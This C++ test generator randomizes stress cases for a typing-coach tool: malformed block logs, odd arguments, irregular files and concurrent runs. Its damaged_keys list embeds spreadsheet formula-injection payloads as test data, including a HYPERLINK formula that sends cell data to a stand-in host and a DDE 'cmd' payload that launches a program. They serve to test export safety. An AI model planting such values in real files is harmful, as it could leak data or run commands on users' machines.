// keyquill-coach's cases: its commands that write the user's text (import, drill --write), lay out
// a home (setup) and read the block log (export, progress, keys, drill), alone or racing keyquill
// runs on the same installation, with the hazards a coach meets: links, FIFOs and devices in the
// files' places, unreadable logs, rows without their line end, damaged keys fields, older copies.
#include <algorithm>
#include <memory>
#include <string>
#include <vector>

#include "generator.hpp"
#include "image.hpp"
#include "log_rows.hpp"
#include "plan.hpp"
#include "src/records/block_log.hpp"

namespace kqtest::soak {

bool coach_cases = false;
std::string coach_image;

namespace {

constexpr std::uint64_t coach_stream = 0x3c6ef372fe94f82bull;

// A row as keyquill writes it, for a moment near now.
std::string logged_row(splitmix64& r, std::int64_t when) {
    static row_maker maker;
    return maker.make(r, when, row_shape{}).text;
}

// A keys field a spreadsheet would run, or one that breaks the row's width.
std::string damaged_keys(splitmix64& r) {
    static const char* const fields[] = {
        "=HYPERLINK(\"http://x\"&A1,\"click\")", "a\",evil,\"", "+cmd|' /C calc'!A0", "@SUM(1+1)", "-2+3",
        "a:1:0,,b:1:0", "a:99999999999:0", "%zz:1:0", "a:2:3:b*3", "\"", "a:1:0;b", "=1+1,a:1:0",
    };
    return r.chance(0.8) ? std::string(r.pick(fields)) : random_bytes(r, 1, 60, false);
}

// The block log as the coach finds it; kind names it.
std::string block_log(splitmix64& r, std::string& kind) {
    std::string log = keyquill::block_log_header;
    const std::int64_t base = 1766000000 + static_cast<std::int64_t>(r.below(20000000));
    std::vector<std::string> rows;
    for (int i = r.between(0, 40); i > 0; --i)
        rows.push_back(logged_row(r, base + (r.chance(0.1) ? -static_cast<std::int64_t>(r.below(90000)) : 0) +
                                         static_cast<std::int64_t>(rows.size()) * 97));
    switch (r.weighted({30, 15, 15, 8, 6, 5, 5})) {
        case 0: kind = "of " + std::to_string(rows.size()) + " rows"; break;
        case 1:
            kind = "whose last row has no line end";
            if (rows.empty()) rows.push_back(logged_row(r, base));
            rows.back().pop_back();
            break;
        case 2: {
            kind = "with damaged keys fields";
            if (rows.empty()) rows.push_back(logged_row(r, base));
            for (int i = r.between(1, 3); i > 0; --i) {
                std::string& row = rows[r.below(rows.size())];
                const std::size_t tab = row.rfind('\t');
                row = row.substr(0, tab + 1) + damaged_keys(r) + "\n";
            }
            break;
        }
        case 3:
            kind = "with Windows line ends";
            for (std::string& row : rows) row.insert(row.size() - 1, "\r");
            break;
        case 4: kind = "of binary bytes"; return log + random_bytes(r, 1, 3000, true);
        case 5:
            kind = "with a row a few megabytes long and no line end";
            rows.push_back(std::string(static_cast<std::size_t>(r.between(1, 4)) << 20, r.chance(0.5) ? '\t' : 'x'));
            break;
        default:
            kind = "with rows glued where a line end went missing";
            if (rows.size() < 2) rows.push_back(logged_row(r, base + 1)), rows.push_back(logged_row(r, base + 2));
            rows[r.below(rows.size() - 1)].pop_back();
            break;
    }
    for (const std::string& row : rows) log += row;
    return log;
}

std::vector<std::string> coach_words(splitmix64& r, const plan& p, bool& from_stdin) {
    std::vector<std::string> words;
    if (r.chance(0.25)) words = {"--dir", "@DIR@"};
    from_stdin = false;
    switch (r.weighted({20, 8, 18, 6, p.as_nobody ? 0 : 12, 12, 6, 6, 6, 6})) {
        case 0:
            words.insert(words.end(), {"import", "@START@/import.txt"});
            if (r.chance(0.2)) words.insert(words.end(), {"--wrap", std::to_string(r.between(1, 120))});
            break;
        case 1:
            words.insert(words.end(), {"import", "-"});
            from_stdin = true;
            break;
        case 2:
            words.insert(words.end(), {"drill", "--write"});
            if (r.chance(0.5)) words.insert(words.end(), {"--seed", std::to_string(r.below(1000))});
            break;
        case 3: words.push_back("drill"); break;
        case 4:
            words.insert(words.end(), {"setup", "--from", coach_image});
            break;
        case 5: words.insert(words.end(), {"export", "--format", "csv"}); break;
        case 6: words.insert(words.end(), {"export", "--format", "json"}); break;
        case 7: words.push_back("progress"); break;
        case 8:
            words.push_back("keys");
            if (r.chance(0.5)) words.insert(words.end(), {"--last", std::to_string(r.between(1, 5))});
            break;
        default: {
            static const char* const odd[][3] = {
                {"keys", "--last", "0"}, {"progress", "--since", "2025-02-31"}, {"drill", "--seed", "-1"},
                {"keys", "--min-tries", "100000000000000000000"}, {"export", "--format", "xml"},
                {"import", "@START@", ""}, {"drill", "--size", "0"}, {"export", "--lesson", "16"},
            };
            const auto& chosen = r.pick(odd);
            for (const char* w : chosen)
                if (*w) words.push_back(w);
            break;
        }
    }
    return words;
}

// The text given on standard input to import -: lines typed, or a pipe's bytes.
std::vector<step> import_keys(splitmix64& r, bool pipe) {
    std::vector<step> steps;
    for (int i = r.between(0, 6); i > 0; --i) {
        step s;
        s.bytes = pipe ? (r.chance(0.2) ? text_with_control_bytes(r) : words_text(r, static_cast<std::size_t>(r.between(1, 3000)), 0.3, true))
                       : words_text(r, static_cast<std::size_t>(r.between(1, 70)), 0.2, false) + "\n";
        steps.push_back(std::move(s));
    }
    return steps;
}

plan coach_run(splitmix64& r, const plan& base) {
    plan c = base;
    c.companions.clear();
    c.program = program_kind::coach;
    c.empty_argv = false;
    c.stop_before_step = -1;
    c.hang_up_at = c.resize_at = -1;
    c.rush = false;
    bool from_stdin = false;
    c.args = coach_words(r, base, from_stdin);
    c.pipe_input = from_stdin && r.chance(0.6);
    c.steps = from_stdin ? import_keys(r, c.pipe_input) : std::vector<step>();
    c.end_with_eof = true;
    c.end_signal = SIGTERM;
    c.mid_signal = 0;
    // Stopped in the middle of its work: it must leave no temporary file and the user's text.
    if (r.chance(0.12)) {
        c.mid_signal = r.chance(0.5) ? SIGINT : SIGTERM;
        c.mid_signal_at = 0.02 + r.real() * (c.import_text.size() > (1u << 20) ? 1.5 : 0.4);
    }
    return c;
}

}  // namespace

std::string coach_command(const plan& p) {
    if (p.program != program_kind::coach) return std::string();
    for (std::size_t i = 0; i < p.args.size(); ++i) {
        if (p.args[i] == "--dir") {
            ++i;
            continue;
        }
        return p.args[i];
    }
    return std::string();
}

bool coach_writer(const plan& p) {
    const std::string command = coach_command(p);
    if (command == "import" || command == "setup") return true;
    // A course writes its next text unless only its state is asked for.
    if (command == "course") return std::find(p.args.begin(), p.args.end(), "--status") == p.args.end();
    return command == "drill" && std::find(p.args.begin(), p.args.end(), "--write") != p.args.end();
}

void draw_coach(plan& p) {
    if (!coach_cases) return;
    splitmix64 r(p.seed ^ coach_stream);
    if (!r.chance(0.15)) return;

    // The coach finds the installation under HOME, as keyquill does, or is given it with --dir.
    p.home = r.chance(0.92) ? home_kind::normal : home_kind::long_path;
    p.where = p.home == home_kind::normal ? where_kind::home : where_kind::start_dir;
    p.partial_home_install = p.home == home_kind::long_path;
    p.home_near_limit = p.home == home_kind::long_path && r.chance(0.6);
    p.faults.erase("files");
    p.faults.erase("speed");
    if (r.chance(0.6)) {
        // Most cases on an installation that works, so that the commands get as far as the files.
        make_working(r, p);
        p.own = words_text(r, static_cast<std::size_t>(r.between(1, 4000)), 0.1, true);
        p.own_kind = "the user's words";
    }
    if (r.chance(0.12)) {
        static const fault irregular[] = {fault::fifo, fault::link, fault::device, fault::outside, fault::setuid, fault::loop};
        p.faults["my_own.txt"] = r.pick(irregular);
    }
    p.bak_present = r.chance(0.4);
    if (p.bak_present) p.bak = "an older text of the user's\n" + words_text(r, static_cast<std::size_t>(r.between(0, 500)), 0.1, true);

    p.block_log_present = r.chance(0.9);
    if (p.block_log_present) p.block_log = block_log(r, p.log_kind);
    if (r.chance(0.12)) {
        static const fault states[] = {fault::fifo, fault::device, fault::endless, fault::outside, fault::loop,
                                       fault::unreadable, fault::directory, fault::unreadable};
        p.log_state = r.pick(states);
        // Endless input costs the case its whole time limit: rarer than the rest.
        if (p.log_state == fault::endless && r.chance(0.7)) p.log_state = fault::device;
        if (p.log_state == fault::unreadable && !p.as_nobody) p.log_state = fault::loop;
    }

    switch (r.weighted({60, 12, 8, 8, 5, 7})) {
        case 0:
            p.import_state = fault::none;
            p.import_text = words_text(r, static_cast<std::size_t>(r.between(1, 20000)), 0.3, true);
            break;
        case 1:
            p.import_state = fault::none;
            p.import_text = text_with_control_bytes(r);
            break;
        case 2: p.import_state = fault::empty; break;
        case 3: p.import_state = fault::directory; break;
        case 4:
            p.import_state = fault::none;
            p.import_text = words_text(r, static_cast<std::size_t>(r.between(2, 6)) << 20, 0.2, true);
            break;
        default: p.import_state = fault::missing; break;
    }

    // The case's own run: the coach, or keyquill with the coach beside it.
    const bool coach_first = r.chance(0.65);
    const plan base = p;
    if (coach_first) p = coach_run(r, base);
    // The runs beside it are drawn afresh: those drawn before were made for an installation the
    // coach's case has since changed.
    p.companions.clear();
    const int others = coach_first ? static_cast<int>(r.weighted({45, 35, 20})) : r.between(1, 2);
    if (others > 0) p.companion_delay = r.chance(0.5) ? 0 : 0.6 * r.real();
    for (int i = 0; i < others; ++i) {
        if (r.chance(coach_first ? 0.6 : 0.3)) {
            // keyquill, typing blocks whose rows and records race the coach's reads and writes.
            p.companions.push_back(racing_run(r, base));
        } else {
            plan c = coach_run(r, base);
            c.closed_descriptors.clear();
            p.companions.push_back(std::move(c));
        }
    }
}

}  // namespace kqtest::soak
